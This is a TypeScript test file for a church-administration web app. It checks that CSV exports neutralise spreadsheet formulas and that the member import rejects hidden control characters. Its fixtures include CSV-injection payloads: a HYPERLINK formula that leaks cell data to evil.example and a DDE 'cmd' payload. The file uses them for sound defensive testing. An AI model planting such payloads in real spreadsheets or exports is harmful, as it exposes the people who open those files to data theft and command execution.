import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';
import Papa from 'papaparse';
import { csvCellText, csvText } from '@server/http/csv';
import { loginToken } from './fuzz/tokens';
import { postJson, startTestServer, type TestServer } from './helpers';
import { offeringProof, prayerRequest } from './service-requests-fixtures';
import { signIn, staffFetch, type StaffBrowser } from './staff-client';

// What a spreadsheet program runs when a cell starts with it.
const formulas = [
  '=HYPERLINK("http://evil.example/?x="&A1,"klik")',
  '+62 812 3456 7890',
  "-2+3+cmd|' /C calc'!A0",
  '@SUM(A1:A9)',
  '\t=1+1',
  '\r=1+1',
  '\uFF1D1+1',
];
const texts = [
  'Budi Santoso',
  '0812-3456-7890',
  'a=b',
  'Rp 35.000',
  '',
  "'kutipan",
  'Jl. Braga 3, Bandung',
  'Paulus "Setia", Jr.',
  'baris satu\nbaris dua',
];
const formulaStart = /^[=+\-@\t\r\uFF1D\uFF0B\uFF0D\uFF20]/;

function cellsOf(csv: string): string[][] {
  const parsed = Papa.parse<string[]>(csv.replace(/^\uFEFF/, ''), {
    delimiter: ',',
    skipEmptyLines: true,
  });
  assert.deepEqual(parsed.errors, []);
  return parsed.data;
}

describe('the CSV writer of every export', () => {
  // A second column keeps the line of an empty text from being an empty line.
  const written = () =>
    cellsOf(
      csvText(
        ['isi', 'nr'],
        [...formulas, ...texts].map((text) => [text, 1]),
      ),
    );

  it('writes a formula as text and leaves every other cell as it is', () => {
    assert.deepEqual(written(), [
      ['isi', 'nr'],
      ...formulas.map((formula) => [`'${formula}`, '1']),
      ...texts.map((text) => [text, '1']),
    ]);
  });

  it('gives back what was written when the file is read in again', () => {
    assert.deepEqual(
      written()
        .slice(1)
        .map(([cell]) => csvCellText(cell ?? '')),
      [...formulas, ...texts],
    );
  });
});

describe('CSV exports of what members and strangers wrote', () => {
  let server: TestServer;
  const staff: Record<string, StaffBrowser> = {};
  let eventId = 0;

  before(async () => {
    server = await startTestServer();
    for (const username of ['sekretariat', 'kantor']) {
      staff[username] = await signIn(server.baseUrl, username);
    }
    const [prayer] = await postJson(`${server.baseUrl}/api/permohonan-doa`, {
      ...prayerRequest(),
      name: formulas[0],
      address: formulas[2],
      message: formulas[4],
    });
    assert.equal(prayer, 200);
    const [proof] = await postJson(`${server.baseUrl}/api/persembahan`, {
      ...offeringProof(),
      name: formulas[3],
    });
    assert.equal(proof, 200);

    server.db
      .prepare("UPDATE members SET fullname = ?, phone = ?, address = ? WHERE username = 'yohanes'")
      .run(formulas[0], formulas[1], formulas[3]);
    server.db.prepare('UPDATE products SET name = ? WHERE id = 1').run(formulas[2]);
    const token = await loginToken(server, 'yohanes');
    const [checkout] = await postJson(
      `${server.baseUrl}/api/app-checkout?session_token=${encodeURIComponent(token)}`,
      { cart: [{ product_id: 1, qty: 1 }] },
    );
    assert.equal(checkout, 200);

    eventId = Number(
      server.db
        .prepare(
          "INSERT INTO events (name, day, time, location) VALUES ('Ibadah Raya', '2026-03-01', '09:00', 'Gedung utama')",
        )
        .run().lastInsertRowid,
    );
    const yohanes = server.db.prepare("SELECT id FROM members WHERE username = 'yohanes'").pluck();
    const [checkIn, answer] = await staffFetch(
      server.baseUrl,
      staff.kantor ?? null,
      `/attendance-events/${eventId}/check-in`,
      { method: 'POST', body: { member_id: yohanes.get() } },
    );
    assert.equal(checkIn, 200, JSON.stringify(answer));
  });
  after(() => server.close());

  const exports: [name: string, who: string, path: () => string, escaped: string[]][] = [
    ['prayer requests', 'sekretariat', () => '/prayer-requests/export', [0, 2, 4]],
    ['offering proofs', 'kantor', () => '/offering-proofs/export', [3]],
    ['members', 'kantor', () => '/members/export', [0, 1, 3]],
    ['orders', 'kantor', () => '/orders/export', [0, 2]],
    ['attendance', 'kantor', () => `/attendance-events/${eventId}/export`, [0]],
  ].map(([name, who, path, indexes]) => [
    name as string,
    who as string,
    path as () => string,
    (indexes as number[]).map((index) => `'${formulas[index]}`),
  ]);
  for (const [name, who, path, escaped] of exports) {
    it(`the ${name} CSV holds the formulas as text, in no cell as a formula`, async () => {
      const response = await fetch(`${server.baseUrl}/api/staff${path()}`, {
        headers: { cookie: staff[who]?.cookie ?? '' },
      });
      assert.equal(response.status, 200);
      const cells = cellsOf(await response.text()).flat();
      assert.deepEqual(
        cells.filter((cell) => formulaStart.test(cell)),
        [],
      );
      for (const cell of escaped)
        assert.ok(cells.includes(cell), `${JSON.stringify(cell)} missing`);
    });
  }
});

describe('the member import', () => {
  let server: TestServer;
  let office: StaffBrowser;
  interface Preview {
    rows: { line: number; username: string; errors: string[] }[];
    imported: boolean;
  }
  const importCsv = async (csv: string, confirm: boolean) => {
    const [status, answer] = await staffFetch(server.baseUrl, office, '/members/import', {
      method: 'POST',
      body: { csv, confirm },
    });
    assert.equal(status, 200, JSON.stringify(answer));
    return (answer as { data: Preview }).data;
  };
  const stored = (username: string) =>
    server.db
      .prepare<[string], { fullname: string; phone: string; address: string }>(
        'SELECT fullname, phone, address FROM members WHERE username = ?',
      )
      .get(username);

  before(async () => {
    server = await startTestServer();
    office = await signIn(server.baseUrl, 'kantor');
  });
  after(() => server.close());

  const hidden: [name: string, text: string, shown: string][] = [
    ['ESC', 'Budi\u001b[31m Santoso', 'U+001B'],
    ['BEL', 'Budi\u0007', 'U+0007'],
    ['right-to-left override', 'Budi \u202Enosotnas', 'U+202E'],
    ['right-to-left isolate', '\u2067Budi', 'U+2067'],
    ['line break in a cell', 'Budi\r\nSantoso', 'ganti baris'],
    ['tab in a cell', 'Budi\tSantoso', 'tab'],
    ['C1 control', 'Budi\u0085', 'U+0085'],
  ];
  it('refuses hidden characters in any column, naming the row, column and character', async () => {
    const lines = hidden.map(
      ([, text], index) =>
        `warga${index},"${index % 2 === 0 ? text : 'Warga'}",0812,"${index % 2 === 0 ? 'Jl. Mawar' : text}",ya,tidak`,
    );
    const preview = await importCsv(
      ['username,fullname,phone,address,pelayanan,panitia', ...lines].join('\r\n'),
      true,
    );
    assert.equal(preview.imported, false);
    assert.deepEqual(
      preview.rows.map((row) => [row.line, row.errors]),
      hidden.map(([, , shown], index) => [
        index + 2,
        [
          `Kolom ${index % 2 === 0 ? 'fullname' : 'address'} memuat karakter tersembunyi (${shown}); hapus karakter itu dari sel lalu impor lagi`,
        ],
      ]),
    );
    assert.equal(stored('warga0'), undefined);
  });

  it('keeps formula-like text as written, and an exported list imports back unchanged', async () => {
    const preview = await importCsv(
      [
        'username,fullname,phone,address,pelayanan,panitia',
        `rut,"${formulas[0]?.replace(/"/g, '""')}",+62 812 1111 2222,@Rumah,ya,tidak`,
      ].join('\n'),
      true,
    );
    assert.deepEqual(
      preview.rows.map((row) => row.errors),
      [[]],
    );
    assert.equal(preview.imported, true);
    const before = stored('rut');
    assert.deepEqual(before, {
      fullname: formulas[0],
      phone: '+62 812 1111 2222',
      address: '@Rumah',
    });

    const exported = await fetch(`${server.baseUrl}/api/staff/members/export`, {
      headers: { cookie: office.cookie },
    });
    const csv = await exported.text();
    assert.match(csv, /,'\+62 812 1111 2222,'@Rumah,/);
    assert.equal((await importCsv(csv, true)).imported, true);
    assert.deepEqual(stored('rut'), before);
    assert.equal(stored('budi')?.fullname, 'Budi Santoso');
  });
});
